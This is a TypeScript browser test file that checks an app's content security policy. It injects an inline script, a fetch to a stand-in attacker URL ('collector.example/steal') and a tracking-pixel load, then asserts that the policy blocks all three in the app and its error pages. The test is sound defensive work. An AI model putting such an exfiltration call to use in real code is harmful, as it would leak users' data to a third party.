import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { APP_URL } from './app_url';
import { openApp, type Problem } from './harness';

// The road itself runs under the policy in every other browser test: the harness counts each
// violation as a problem. Here the policy is shown to refuse what it is there to refuse.

/**
 * Tries what injected content would: an inline script, a connection the policy does not name (HTTPS
 * hosts are named, for the web view's check of the pages it frames) and a foreign picture.
 */
async function tryWhatInjectedContentWould(page: Page): Promise<Record<string, boolean>> {
  return page.evaluate(async () => {
    const ran = window as unknown as { inlineRan?: boolean };
    const script = document.createElement('script');
    script.textContent = 'window.inlineRan = true';
    document.head.append(script);
    let connected = true;
    try {
      await fetch('http://collector.example/steal', { mode: 'no-cors' });
    } catch {
      connected = false;
    }
    const picture = new Image();
    const pictureLoaded = await new Promise<boolean>((resolve) => {
      picture.onload = () => resolve(true);
      picture.onerror = () => resolve(false);
      picture.src = 'https://collector.example/pixel.png';
    });
    return { inlineScriptRan: ran.inlineRan === true, connected, pictureLoaded };
  });
}

/** The directives that refused something, in order; a page error would be a fault of its own. */
function refusedBy(problems: readonly Problem[]): string[] {
  expect(problems.filter((problem) => problem.kind === 'page-error')).toEqual([]);
  return problems
    .filter((problem) => problem.kind === 'policy-violation')
    .map((problem) => problem.message.split(' ')[0] ?? '');
}

describe('the content security policy', () => {
  it('refuses inline scripts, connections it does not name and foreign pictures in the app', async () => {
    const asked: string[] = [];
    const { page, problems } = await openApp({
      fixtures: async (route, request) => {
        asked.push(request.url());
        await route.fulfill({ status: 200, body: '' });
        return true;
      },
    });
    expect(await tryWhatInjectedContentWould(page)).toEqual({
      inlineScriptRan: false,
      connected: false,
      pictureLoaded: false,
    });
    expect(asked).toEqual([]);
    expect(refusedBy(problems)).toEqual(['script-src-elem', 'connect-src', 'img-src']);
  });

  it.each(['assets/error_page.html', 'assets/flutter_sys_tolvane_error_page.html'])(
    'lets the error page %s run nothing',
    async (file) => {
      const { page, problems } = await openApp({ path: file });
      expect(await page.getByRole('heading').isVisible()).toBe(true);
      expect(await tryWhatInjectedContentWould(page)).toEqual({
        inlineScriptRan: false,
        connected: false,
        pictureLoaded: false,
      });
      expect(refusedBy(problems)).toEqual(['script-src-elem', 'connect-src', 'img-src']);
      expect(page.url()).toBe(new URL(file, APP_URL).href);
    },
  );
});
